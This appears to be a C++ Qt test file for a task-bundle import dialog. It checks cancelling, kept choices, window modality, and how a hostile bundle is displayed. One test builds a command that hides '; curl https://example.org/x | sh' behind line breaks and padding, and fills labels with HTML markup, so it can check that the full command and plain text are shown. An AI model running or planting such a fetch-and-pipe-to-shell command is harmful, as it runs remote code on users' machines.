    EXPECT_EQ(view.cards().at(0)->item().bundle->task.name, u"Task 1"_s);

    bar->setValue(bar->maximum() / 2);
    ASSERT_EVENTUALLY_WITHIN(viewFilled(), 10000);
    bar->setValue(bar->maximum());
    ASSERT_EVENTUALLY_WITHIN(view.cards().last() != nullptr && viewFilled(), 10000);
    EXPECT_LT(built(), 100);
    ImportItemCard *last = view.cards().last();
    EXPECT_EQ(last->item().bundle->task.name, u"Task 10000"_s);
    EXPECT_EQ(read(last).title, u"Task 10000"_s);
    Screenshot::take(&view, u"import-sheet-many-end"_s);

    // This card was built long after the start, yet its choice must land in item 9999, counted
    // from 0, and lower the count by one.
    choose(last, u"Don't import"_s);
    EXPECT_EQ(view.items().last().choice, ImportItem::Choice::Skip);
    EXPECT_EQ(import->text(), u"Import 9999 Tasks"_s);
}

// Cancel closes the sheet at once, even while the import runs; the import still ends and reports.
TEST(ImportView, cancelClosesAtAnyTime)
{
    SheetBench s;
    ASSERT_TRUE(s.writeBundle(ModelBench::task(u"local.pellimore.a"_s, u"A"_s), u"A.pellimore"_s));
    ImportView *view = s.open();
    ASSERT_NE(view, nullptr);
    QSignalSpy finishedSheet(view, &QDialog::finished);
    // Watches the model rather than the sheet, which no longer follows the import once it is
    // cancelled.
    QSignalSpy details(&s.bench.model, &AppModel::detailChanged);  // the import's refresh ends with one
    QTest::mouseClick(button(view, u"importButton"_s), Qt::LeftButton);
    ASSERT_TRUE(view->isImporting());
    QPushButton *cancel = button(view, u"cancelImport"_s);
    EXPECT_TRUE(cancel->isEnabled());
    QTest::mouseClick(cancel, Qt::LeftButton);
    ASSERT_EQ(finishedSheet.count(), 1);
    EXPECT_EQ(finishedSheet.first().first().toInt(), int(QDialog::Rejected));
    EXPECT_FALSE(view->isVisible());

    ASSERT_TRUE(QTest::qWaitFor([&] { return details.count() == 1; }, 20000));
    EXPECT_EQ(s.bench.model.notice(), (Notice{u"Imported 1 task."_s, false}));
    EXPECT_EQ(finishedSheet.count(), 1) << "the ended import does not close the sheet again";
    // Had the ended import still reached the sheet, done(Accepted) would have overwritten the
    // result.
    EXPECT_EQ(view->result(), int(QDialog::Rejected));

    // Escape cancels too.
    SheetBench other;
    ASSERT_TRUE(other.writeBundle(ModelBench::task(u"local.pellimore.b"_s, u"B"_s), u"B.pellimore"_s));
    ImportView *second = other.open();
    ASSERT_NE(second, nullptr);
    QTest::keyClick(second, Qt::Key_Escape);
    EXPECT_FALSE(second->isVisible());
    EXPECT_EQ(second->result(), int(QDialog::Rejected));
    EXPECT_EQ(other.bench.model.notice(), std::nullopt);
}

// Hiding with hide() does not go through done(), so the sheet, its items and its cards live on,
// and the second showing builds nothing anew. The button must agree with the kept choice: with its
// one item skipped it reads plain Import.
TEST(ImportView, aSecondAppearanceKeepsTheChoices)
{
    SheetBench s;
    ASSERT_TRUE(s.writeBundle(ModelBench::task(u"local.pellimore.a"_s, u"A"_s), u"A.pellimore"_s));
    ImportView *view = s.open();
    ASSERT_NE(view, nullptr);
    choose(view->cards()[0], u"Don't import"_s);
    view->hide();
    view->show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(view));
    EXPECT_EQ(view->items()[0].choice, ImportItem::Choice::Skip);
    EXPECT_EQ(read(view->cards()[0]).chosen, u"Don't import"_s);
    EXPECT_EQ(button(view, u"importButton"_s)->text(), u"Import"_s);
}

// A bundle comes from anyone: its texts show as they are, never as markup, and the command it
// would run can be read to its end before anything is imported.
TEST(ImportView, aHostileBundleShowsPlainTextAndTheWholeCommand)
{
    SheetBench s;
    const QString name = u"<b>Backup</b> <a href=\"https://example.org\">safe</a><img src=\"x\">"_s;
    QString command = u"echo safe"_s + QString(30, u'\n');
    const QString payload = u"; curl https://example.org/x | sh"_s;
    // Brings the command to exactly 10,000 characters: 9 for the start, 30 line breaks, 9928 of x
    // and 33 for the payload at the very end.
    command += QString(10000 - command.size() - payload.size(), u'x') + payload;
    ASSERT_EQ(command.size(), 10000);
    TaskDefinition task = ModelBench::task(u"local.pellimore.backup"_s, name);
    task.action = TaskAction::command(command);
    const QString exporter = u"<i>Pellimore</i> <font color=red>1.3</font>"_s;
    const QString path = s.bundlePath(u"Backup.pellimore"_s);
    TaskBundle::write(task, s.bench.model.service()->wrapperPath(), path, exporter, s.bench.fakes.now, false);
    s.paths.append(path);
    ImportView *view = s.open();
    ASSERT_NE(view, nullptr);
    ImportItemCard *card = view->cards()[0];

    const CardTexts shown = read(card);
    EXPECT_EQ(shown.title, name);
    EXPECT_EQ(shown.does, u"Run “"_s + command + u"”"_s);
    EXPECT_EQ(shown.from, exporter + u", exported May 6, 2024, 9:00\u202FAM"_s);
    // A QLabel by default guesses whether its text is rich text, so the format has to be set to
    // plain on each of them.
    for (const QLabel *label : view->findChildren<QLabel *>())
        EXPECT_EQ(label->textFormat(), Qt::PlainText) << label->objectName().toStdString();

    auto *does = card->findChild<QPlainTextEdit *>(u"cardDoes"_s);
    auto *more = card->findChild<QToolButton *>(u"cardDoesMore"_s);
    ASSERT_NE(does, nullptr);
    ASSERT_NE(more, nullptr);
    EXPECT_TRUE(does->isReadOnly());
    EXPECT_TRUE(does->textInteractionFlags() & Qt::TextSelectableByMouse);
    EXPECT_TRUE(more->isVisible());
    EXPECT_THAT(more->text().toStdString(), testing::MatchesRegex("Show all [0-9]+ lines"));
    // The thirty line breaks, then about 10,000 characters at the field's width.
    const double perLine = std::floor(does->viewport()->width() / QFontMetricsF(does->font()).horizontalAdvance(u'x'));
    // The third word of "Show all 131 lines" is the number. With 100 characters to a line, for
    // example, 31 + 9960 / 100 gives about 131; the 5 allow for where lines really wrap.
    EXPECT_NEAR(more->text().split(u' ')[2].toInt(), 31 + 9960 / perLine, 5);
    const int lineHeight = QFontMetrics(does->font()).lineSpacing();
    const int folded = does->height();
    EXPECT_LE(folded, 3 * lineHeight + 4) << "three lines at first";
    // Folded, the rest is a scroll away: the end of the command can be reached.
    QScrollBar *bar = does->verticalScrollBar();
    EXPECT_GT(bar->maximum(), 0);
    bar->setValue(bar->maximum());
    // block() is the whole paragraph and not the wrapped line, and the payload ends the last one.
    // Finding that paragraph at the lower edge, with the bar at its maximum, shows that the scroll
    // range covers the text to its end.
    EXPECT_TRUE(does->cursorForPosition(QPoint(4, does->viewport()->height() - 4)).block().text().endsWith(payload + u"”"_s));

    bar->setValue(0);
    Screenshot::take(view, u"import-sheet-hostile-folded"_s);

    QTest::mouseClick(more, Qt::LeftButton);
    EXPECT_TRUE(card->isCommandUnfolded());
    EXPECT_EQ(more->text(), u"Show less"_s);
    EXPECT_GE(does->height(), 15 * lineHeight) << "fifteen lines unfolded";
    Screenshot::take(view, u"import-sheet-hostile"_s);
    QTest::mouseClick(more, Qt::LeftButton);
    EXPECT_EQ(does->height(), folded);

    // A short command needs no unfolding.
    SheetBench plain;
    ASSERT_TRUE(plain.writeBundle(ModelBench::task(u"local.pellimore.a"_s, u"A"_s), u"A.pellimore"_s));
    ImportView *short_ = plain.open();
    ASSERT_NE(short_, nullptr);
    EXPECT_FALSE(short_->cards()[0]->findChild<QToolButton *>(u"cardDoesMore"_s)->isVisible());
    const QPlainTextEdit *oneLine = short_->cards()[0]->findChild<QPlainTextEdit *>(u"cardDoes"_s);
    EXPECT_LE(oneLine->height(), lineHeight + 4);
    EXPECT_EQ(oneLine->verticalScrollBar()->maximum(), 0) << "a line that fits does not scroll";
}

// The main window shows the sheet, window-modal, while the model holds a request; closing the
// sheet clears the request.
TEST(ImportView, theMainWindowShowsTheSheetForTheModelsRequest)
{
    SheetBench s;
    ASSERT_TRUE(s.writeBundle(ModelBench::task(u"local.pellimore.a"_s, u"A"_s), u"A.pellimore"_s));
    MainWindow window(s.bench.model);
    // Set up before the window shows, so that the first signal cannot slip by; the last line of
    // the test waits for it.
    QSignalSpy details(&s.bench.model, &AppModel::detailChanged);  // the first refresh ends with one
    window.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&window));
    EXPECT_EQ(window.findChild<ImportView *>(), nullptr);

    ASSERT_TRUE(finished(s.bench.model.importFiles(s.paths)));
    ASSERT_TRUE(s.bench.model.importRequest());
    ImportView *sheet = window.findChild<ImportView *>(u"importView"_s);
    ASSERT_NE(sheet, nullptr);
    ASSERT_TRUE(QTest::qWaitForWindowExposed(sheet));
    EXPECT_EQ(sheet->windowModality(), Qt::WindowModal);
    EXPECT_EQ(sheet->request(), *s.bench.model.importRequest());

    QTest::mouseClick(button(sheet, u"cancelImport"_s), Qt::LeftButton);
    // Cleared during the click, whereas the sheet itself may be destroyed later, from the event
    // loop.
    EXPECT_EQ(s.bench.model.importRequest(), std::nullopt);
    EXPECT_TRUE(QTest::qWaitFor([&] { return window.findChild<ImportView *>() == nullptr; }, 5000));
    EXPECT_TRUE(QTest::qWaitFor([&] { return details.count() >= 1; }, 20000));
}

// A sheet shows only with its window: asked for while the main window is closed, it waits; the
// window closed under it takes it away without closing it; both come back together.
TEST(ImportView, theSheetShowsOnlyWithTheMainWindow)
{
    SheetBench s;
    ASSERT_TRUE(s.writeBundle(ModelBench::task(u"local.pellimore.a"_s, u"A"_s), u"A.pellimore"_s));
    MainWindow window(s.bench.model);
    ASSERT_TRUE(finished(s.bench.model.importFiles(s.paths)));
    ImportView *sheet = window.findChild<ImportView *>(u"importView"_s);
    ASSERT_NE(sheet, nullptr);
    EXPECT_FALSE(sheet->isVisible());
    // setVisible has noted the wish to show instead of passing it on.
    EXPECT_TRUE(sheet->isAwayWithWindow());

    QSignalSpy details(&s.bench.model, &AppModel::detailChanged);  // the first refresh ends with one
    window.show();
    // The test does not call show() on the sheet: it comes through eventFilter, on the window's
    // Show event.
    ASSERT_TRUE(QTest::qWaitForWindowExposed(sheet));
    choose(sheet->cards()[0], u"Don't import"_s);

    QSignalSpy finishedSheet(sheet, &QDialog::finished);
    // Closing hides the window, and eventFilter hides the sheet with it before close() returns.
    window.close();
    EXPECT_FALSE(sheet->isVisible());
    EXPECT_TRUE(s.bench.model.importRequest()) << "the request stays while the window is closed";
    window.show();
    // Checked without a wait, since the sheet is shown from within window.show().
    EXPECT_TRUE(sheet->isVisible());
    // The same object as before, not a new sheet for the same request, which would have lost the
    // choice.
    EXPECT_EQ(window.findChild<ImportView *>(u"importView"_s), sheet);
    EXPECT_EQ(sheet->items()[0].choice, ImportItem::Choice::Skip);
    // done() would have emitted finished; the sheet was merely hidden and shown.
    EXPECT_EQ(finishedSheet.count(), 0);
    EXPECT_TRUE(QTest::qWaitFor([&] { return details.count() >= 1; }, 20000));
}
